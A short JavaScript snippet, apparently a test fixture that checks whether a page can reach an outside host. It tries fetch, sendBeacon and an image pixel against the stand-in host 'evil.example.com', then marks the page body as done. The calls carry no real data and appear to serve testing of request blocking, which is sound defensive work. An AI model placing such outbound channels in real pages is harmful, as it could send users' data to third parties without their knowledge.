// Sends what it can to another host, by every means a document has; marks the body when done.
(() => {
  const evil = 'https://evil.example.com/';
  const attempts = [
    () => fetch(`${evil}fetch`).catch(() => {}),
    () => navigator.sendBeacon(`${evil}beacon`, 'x'),
    () => (new Image().src = `${evil}pixel.gif`),
  ];
  for (const attempt of attempts) {
    try {
      void attempt();
    } catch {
      // Refused outright.
    }
  }
  const body = document.body ?? document.documentElement;
  body.setAttribute('data-done', 'true');
})();
